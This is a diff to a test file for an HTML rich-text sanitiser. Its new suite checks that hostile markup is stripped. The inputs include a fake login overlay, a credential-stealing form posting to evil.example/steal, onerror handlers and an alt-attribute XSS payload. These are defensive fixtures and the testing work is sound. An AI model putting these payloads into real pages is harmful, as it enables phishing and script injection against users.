@@ -2,7 +2,7 @@
 // The sanitiser needs a standards-true DOM, so this file runs under jsdom; Chromium checks
 // it again in the end-to-end tests.
 import { describe, expect, it } from 'vitest'
-import { IMG_STYLE, VIDEO_STYLE, insertMediaStyles, sanitizeRichText } from './richText'
+import { IMG_STYLE, VIDEO_STYLE, sanitizeRichText } from './richText'
 
 describe('sanitizeRichText', () => {
   it.each([
@@ -16,7 +16,7 @@ describe('sanitizeRichText', () => {
 
   it('keeps pictures, videos and links, then fits the media to the screen', () => {
     const out = sanitizeRichText('<p><img src="a.png" onerror="hit()"><video src="v.mp4" controls></video><a href="https://p.example/x">x</a></p>')
-    expect(out).toBe(`<p><img style="${IMG_STYLE}" src="a.png"><video style="${VIDEO_STYLE}" src="v.mp4" controls=""></video><a href="https://p.example/x">x</a></p>`)
+    expect(out).toBe(`<p><img src="a.png" style="${IMG_STYLE}"><video src="v.mp4" controls="" style="${VIDEO_STYLE}"></video><a href="https://p.example/x">x</a></p>`)
   })
 
   it('answers an empty text for anything that is not a text', () => {
@@ -24,18 +24,46 @@ describe('sanitizeRichText', () => {
   })
 })
 
-describe('insertMediaStyles', () => {
-  it('puts the style first in picture and video tags of any letter case, keeping their own attributes', () => {
-    expect(insertMediaStyles('<p><IMG src="a.png" alt="A"><img/><Video src="v.mp4" controls></Video></p>')).toBe(
-      `<p><img style="${IMG_STYLE}" src="a.png" alt="A"><img style="${IMG_STYLE}"/><video style="${VIDEO_STYLE}" src="v.mp4" controls></Video></p>`,
-    )
-  })
+describe('hostile bodies', () => {
+  /** Parses the output again, as the page does when it shows it. */
+  function parsed(html: string): HTMLElement {
+    const box = document.createElement('div')
+    box.innerHTML = html
+    return box
+  }
 
   it.each([
-    ['no pictures or videos', '<h3>条款</h3><p>内容</p>'],
-    ['a tag name that only starts alike', '<imgx src="a"><videos>'],
-    ['an escaped mention', '<p>&lt;img 标签</p>'],
-  ])('leaves %s unchanged', (_label, html) => {
-    expect(insertMediaStyles(html)).toBe(html)
+    ['a full-screen overlay', '<div style="position:fixed; inset:0; z-index:99999; background:#fff">请重新登录</div>', '<div style="background: rgb(255, 255, 255)">请重新登录</div>'],
+    ['an element moved over the page', '<p style="position:absolute;top:0;left:0;transform:translateY(-100px);color:red;float:right">x</p>', '<p style="color: red">x</p>'],
+    ['a style that only keeps the flow', '<span style="color:#f00;font-weight:bold">y</span>', '<span style="color: rgb(255, 0, 0); font-weight: bold">y</span>'],
+    ['a sign-in look-alike form', '<form action="https://evil.example/steal"><input name="user"><input type="password" name="pass"><button>登录</button></form><p>z</p>', '登录<p>z</p>'],
+    ['choices and a text area', '<select><option>a</option></select><textarea>t</textarea><label>l</label>', 'atl'],
+    ['a style sheet', '<style>body{display:none}</style><p>w</p>', '<p>w</p>'],
+  ])('removes %s', (_label, html, expected) => {
+    expect(sanitizeRichText(html, { mediaStyles: false })).toBe(expected)
+  })
+
+  it('keeps the presentational markup', () => {
+    const html = '<h3>条款</h3><ol><li>一</li></ol><table><tbody><tr><td>格</td></tr></tbody></table><a href="https://p.example/x">链接</a>'
+    expect(sanitizeRichText(html, { mediaStyles: false })).toBe(html)
+  })
+
+  it('a picture whose text names a tag gains no live handler when shown', () => {
+    const out = sanitizeRichText('<img src=x alt="<img onerror=alert(1)//">')
+    const box = parsed(out)
+    expect(box.querySelectorAll('img')).toHaveLength(1)
+    expect(box.querySelector('[onerror]')).toBeNull()
+    expect(box.querySelector('img')!.getAttribute('alt')).toBe('<img onerror=alert(1)//')
+    expect(box.querySelector('img')!.getAttribute('style')).toBe(IMG_STYLE)
+  })
+
+  it('the fitted style replaces a picture\'s own, so it cannot be used to lift it out', () => {
+    const box = parsed(sanitizeRichText('<img src="a.png" style="position:fixed;inset:0;z-index:9"><video src="v.mp4" style="position:fixed"></video>'))
+    expect(box.querySelector('img')!.getAttribute('style')).toBe(IMG_STYLE)
+    expect(box.querySelector('video')!.getAttribute('style')).toBe(VIDEO_STYLE)
+  })
+
+  it('without fitting, a picture keeps only its in-flow style', () => {
+    expect(sanitizeRichText('<img src="a.png" style="position:fixed;width:10px">', { mediaStyles: false })).toBe('<img src="a.png" style="width: 10px">')
   })
 })
